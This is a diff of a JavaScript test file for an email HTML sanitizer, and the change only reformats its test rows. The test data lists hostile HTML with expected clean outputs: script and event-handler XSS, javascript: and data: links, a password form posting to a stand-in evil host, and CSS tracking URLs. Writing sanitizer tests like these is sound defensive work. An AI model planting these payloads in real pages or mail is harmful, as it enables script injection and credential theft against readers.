@@ -35,37 +35,109 @@ const FORBIDDEN = [
 describe('sanitizeMailHtml: hostile HTML', () => {
   test.each([
     ['script element', '<p>hi</p><script>alert(1)</script>', '<p>hi</p>'],
-    ['script with odd case and attributes', '<ScRiPt type="text/javascript" src="https://evil/x.js"></ScRiPt>ok', 'ok'],
+    [
+      'script with odd case and attributes',
+      '<ScRiPt type="text/javascript" src="https://evil/x.js"></ScRiPt>ok',
+      'ok',
+    ],
     ['onerror on an image', '<img src="x" onerror="alert(1)">', undefined],
     ['onclick on a paragraph', '<p onclick="steal()">text</p>', '<p>text</p>'],
     ['svg onload', '<svg onload="alert(1)"><text>svg text</text></svg>after', 'after'],
-    ['svg with nested script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>', ''],
+    [
+      'svg with nested script',
+      '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>',
+      '',
+    ],
     ['javascript: link', '<a href="javascript:alert(1)">click</a>', '<a>click</a>'],
-    ['javascript: link with entity tab', '<a href="java&#x09;script:alert(1)">click</a>', '<a>click</a>'],
-    ['javascript: link with leading space and case', '<a href="  JaVaScRiPt:alert(1)">click</a>', '<a>click</a>'],
+    [
+      'javascript: link with entity tab',
+      '<a href="java&#x09;script:alert(1)">click</a>',
+      '<a>click</a>',
+    ],
+    [
+      'javascript: link with leading space and case',
+      '<a href="  JaVaScRiPt:alert(1)">click</a>',
+      '<a>click</a>',
+    ],
     ['vbscript: link', '<a href="vbscript:msgbox(1)">click</a>', '<a>click</a>'],
-    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">click</a>', '<a>click</a>'],
-    ['form with inputs', '<form action="https://evil/steal" method="post"><input name="pw" type="password"><button>Log in</button></form>', 'Log in'],
+    [
+      'data: link',
+      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">click</a>',
+      '<a>click</a>',
+    ],
+    [
+      'form with inputs',
+      '<form action="https://evil/steal" method="post"><input name="pw" type="password"><button>Log in</button></form>',
+      'Log in',
+    ],
     ['iframe', '<iframe src="https://evil/"></iframe>after', 'after'],
     ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
-    ['object and embed', '<object data="https://evil/x.swf"><param name="a" value="b"></object><embed src="https://evil/x.swf">', ''],
+    [
+      'object and embed',
+      '<object data="https://evil/x.swf"><param name="a" value="b"></object><embed src="https://evil/x.swf">',
+      '',
+    ],
     ['frameset', '<frameset><frame src="https://evil/"></frameset>', ''],
-    ['CSS url() in a style attribute', '<div style="background:url(https://track.example/p.gif);color:red">x</div>', '<div style="color:red">x</div>'],
-    ['CSS url() hidden by an escape', '<div style="background-image:u\\72l(https://track.example/p.gif)">x</div>', '<div>x</div>'],
+    [
+      'CSS url() in a style attribute',
+      '<div style="background:url(https://track.example/p.gif);color:red">x</div>',
+      '<div style="color:red">x</div>',
+    ],
+    [
+      'CSS url() hidden by an escape',
+      '<div style="background-image:u\\72l(https://track.example/p.gif)">x</div>',
+      '<div>x</div>',
+    ],
     ['CSS expression()', '<div style="width:expression(alert(1))">x</div>', '<div>x</div>'],
-    ['CSS @import in a style element', '<style>@import url(https://evil/x.css); body{background:url(https://t/p.gif)}</style><p>x</p>', '<p>x</p>'],
-    ['position overlay', '<div style="position:fixed;top:0;left:0;z-index:99">fake</div>', '<div>fake</div>'],
+    [
+      'CSS @import in a style element',
+      '<style>@import url(https://evil/x.css); body{background:url(https://t/p.gif)}</style><p>x</p>',
+      '<p>x</p>',
+    ],
+    [
+      'position overlay',
+      '<div style="position:fixed;top:0;left:0;z-index:99">fake</div>',
+      '<div>fake</div>',
+    ],
     ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil/">text', 'text'],
-    ['base element', '<base href="https://evil/"><a href="https://ok.example/">ok</a>', '<a href="https://ok.example/" rel="noreferrer noopener">ok</a>'],
+    [
+      'base element',
+      '<base href="https://evil/"><a href="https://ok.example/">ok</a>',
+      '<a href="https://ok.example/" rel="noreferrer noopener">ok</a>',
+    ],
     ['link stylesheet', '<link rel="stylesheet" href="https://evil/x.css">text', 'text'],
-    ['legacy background attribute', '<table background="https://track.example/bg.png"><tr><td>x</td></tr></table>', '<table><tr><td>x</td></tr></table>'],
+    [
+      'legacy background attribute',
+      '<table background="https://track.example/bg.png"><tr><td>x</td></tr></table>',
+      '<table><tr><td>x</td></tr></table>',
+    ],
     ['srcset on an image', '<img srcset="https://track.example/a.png 2x" alt="a">', undefined],
-    ['id and name that could shadow globals', '<a href="https://x.example/" id="addEventListener" name="parent">c</a>', '<a href="https://x.example/" rel="noreferrer noopener">c</a>'],
-    ['target=_blank', '<a href="https://x.example/" target="_blank">c</a>', '<a href="https://x.example/" rel="noreferrer noopener">c</a>'],
-    ['relative and protocol-relative links', '<a href="/local">a</a><a href="//evil.example/">b</a>', '<a>a</a><a>b</a>'],
-    ['textarea and select content', '<textarea>secret</textarea><select><option>o</option></select>after', 'after'],
+    [
+      'id and name that could shadow globals',
+      '<a href="https://x.example/" id="addEventListener" name="parent">c</a>',
+      '<a href="https://x.example/" rel="noreferrer noopener">c</a>',
+    ],
+    [
+      'target=_blank',
+      '<a href="https://x.example/" target="_blank">c</a>',
+      '<a href="https://x.example/" rel="noreferrer noopener">c</a>',
+    ],
+    [
+      'relative and protocol-relative links',
+      '<a href="/local">a</a><a href="//evil.example/">b</a>',
+      '<a>a</a><a>b</a>',
+    ],
+    [
+      'textarea and select content',
+      '<textarea>secret</textarea><select><option>o</option></select>after',
+      'after',
+    ],
     ['template content', '<template><img src=x onerror=alert(1)></template>after', 'after'],
-    ['noscript content', '<noscript><img src="https://track.example/p.gif"></noscript>after', 'after'],
+    [
+      'noscript content',
+      '<noscript><img src="https://track.example/p.gif"></noscript>after',
+      'after',
+    ],
     ['svg data image', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" alt="v">', undefined],
   ])('%s', (_name, dirty, expected) => {
     for (const clean of [block(dirty), allow(dirty)]) {
@@ -93,7 +165,9 @@ describe('sanitizeMailHtml: ordinary mail survives', () => {
   });
 
   test('document wrappers go, their content stays', () => {
-    expect(block('<html><head><title>T</title></head><body><p>body</p></body></html>')).toBe('<p>body</p>');
+    expect(block('<html><head><title>T</title></head><body><p>body</p></body></html>')).toBe(
+      '<p>body</p>',
+    );
   });
 });
 
